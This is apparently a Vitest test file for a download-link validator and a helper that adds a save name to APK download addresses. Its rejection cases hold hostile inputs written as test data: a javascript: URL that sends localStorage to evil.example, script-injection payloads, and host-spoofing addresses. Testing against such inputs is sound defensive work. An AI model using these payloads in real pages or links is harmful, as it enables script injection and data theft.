import { describe, expect, it } from 'vitest';
import { webAddress, withSaveName } from './download_address';

describe('webAddress', () => {
  it.each([
    ['https://dl.example.org/app.apk', 'https://dl.example.org/app.apk'],
    ['http://192.168.10.5:8080/apk/app.apk', 'http://192.168.10.5:8080/apk/app.apk'],
    ['HTTPS://DL.Example.org/a b.apk', 'https://dl.example.org/a%20b.apk'],
    ['  https://dl.example.org/app.apk\n', 'https://dl.example.org/app.apk'],
  ])('takes %j as %s', (text, href) => {
    expect(webAddress(text)?.href).toBe(href);
  });

  it.each([
    ["javascript:fetch('https://evil.example/?'+localStorage)//", 'a script'],
    [' JavaScript:alert(1)', 'a script with spaces and capitals'],
    ['java\tscript:alert(1)', 'a script with a tab inside the scheme'],
    ['data:text/html,<script>alert(1)</script>', 'a data address'],
    ['file:///sdcard/app.apk', 'a file'],
    ['blob:https://dl.example.org/4f1c', 'a blob'],
    ['about:blank', 'about'],
    ['intent://scan/#Intent;scheme=zxing;end', 'an intent'],
    ['ftp://dl.example.org/app.apk', 'ftp'],
    ['/apk/app.apk', 'a path'],
    ['//evil.example/app.apk', 'a scheme-relative address'],
    ['dl.example.org/app.apk', 'no scheme'],
    ['https://', 'no host'],
    ['https://admin:secret@dl.example.org/app.apk', 'a password'],
    ['https://dl.example.org@evil.example/app.apk', 'a user name that looks like a host'],
    ['', 'empty'],
    ['   ', 'blank'],
    [undefined, 'absent'],
  ] as [string | undefined, string][])('refuses %j (%s)', (text) => {
    expect(webAddress(text)).toBeUndefined();
  });
});

describe('withSaveName', () => {
  it.each([
    [
      'https://dl.example.org/app.apk',
      'AppV1.2.0.apk',
      'https://dl.example.org/app.apk?attname=AppV1.2.0.apk',
    ],
    // The service's own query stays as it was sent (a signed address breaks otherwise).
    [
      'https://dl.example.org/get?id=7&sig=a%2Fb',
      'AppV1.2.0.apk',
      'https://dl.example.org/get?id=7&sig=a%2Fb&attname=AppV1.2.0.apk',
    ],
    ['https://dl.example.org/get?', 'App.apk', 'https://dl.example.org/get?attname=App.apk'],
    // The name goes before a fragment, where the server sees it.
    ['https://dl.example.org/app.apk#top', 'App.apk', 'https://dl.example.org/app.apk?attname=App.apk#top'],
    // Characters of a title that would end the query or start a fragment are encoded.
    [
      'https://dl.example.org/app.apk',
      '考试 评分&V1#2.apk',
      'https://dl.example.org/app.apk?attname=%E8%80%83%E8%AF%95%20%E8%AF%84%E5%88%86%26V1%232.apk',
    ],
  ])('%s with %j opens %s', (address, name, opened) => {
    expect(withSaveName(address, name)).toBe(opened);
  });

  it('gives nothing for an address that is not a web address', () => {
    expect(withSaveName('javascript:alert(1)//', 'App.apk')).toBeUndefined();
    expect(withSaveName('', 'App.apk')).toBeUndefined();
  });
});
